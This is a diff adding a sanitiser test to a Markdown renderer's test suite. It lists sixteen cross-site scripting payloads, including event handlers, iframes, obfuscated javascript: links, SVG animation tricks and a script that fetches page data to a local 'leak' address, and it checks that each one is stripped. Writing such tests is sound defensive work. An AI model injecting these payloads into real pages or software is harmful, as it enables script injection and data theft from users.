@@ -87,6 +87,33 @@ describe('raw HTML that would steer or restyle the window', () => {
     expect(container.textContent).not.toContain('display');
   });
 
+  test.each([
+    ['a script', '<script>fetch("http://127.0.0.1:9/leak?" + document.images[0].src)</script>'],
+    ['a script in SVG', '<svg><script>alert(1)</script><circle r="1"></circle></svg>'],
+    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
+    ['an iframe of the app', '<iframe src="vorlin://localhost/index.html"></iframe>'],
+    ['a frame set', '<frameset><frame src="https://example.org"></frameset>'],
+    ['an object', '<object data="page.html" type="text/html"></object>'],
+    ['an embed', '<embed src="movie.swf">'],
+    ['an image handler', '<img src="a.png" onerror="alert(1)">'],
+    ['element handlers', '<div onclick="alert(1)" OnMouseOver="alert(2)">text</div>'],
+    ['a script link', '<a href="javascript:alert(1)">link</a>'],
+    ['a script link hidden by blanks and case', '<a href=" JaVa&#x09;Script:alert(1)">link</a>'],
+    ['a vbscript link', '<a href="vbscript:msgbox(1)">link</a>'],
+    ['form targets', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">go</button></form>'],
+    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>'],
+    ['an SVG animation', '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>t</text></a></svg>'],
+    ['a Markdown script link', '[link](javascript:alert(1))'],
+  ])('nothing of %s that could run survives', (_name, html) => {
+    const { container } = renderDocument(`# Title\n\n${html}\n\nAfter.`);
+    const body = container.querySelector('.markdown-body')!;
+    expect(body.querySelector('script, iframe, frame, frameset, object, embed')).toBeNull();
+    const attributes = [...body.querySelectorAll('*')].flatMap((element) => [...element.attributes]);
+    expect(attributes.filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => attribute.name)).toEqual([]);
+    expect(attributes.filter((attribute) => /(java|vb)script:/i.test(attribute.value.replace(/[\s\u0000-\u001f]/g, '')))).toEqual([]);
+    expect(body.textContent).toContain('After.');
+  });
+
   test('keeps ordinary raw HTML and style attributes', () => {
     const { container } = renderDocument(
       '<details><summary>More</summary><span style="color: red">Inside <kbd>Ctrl</kbd></span></details>',
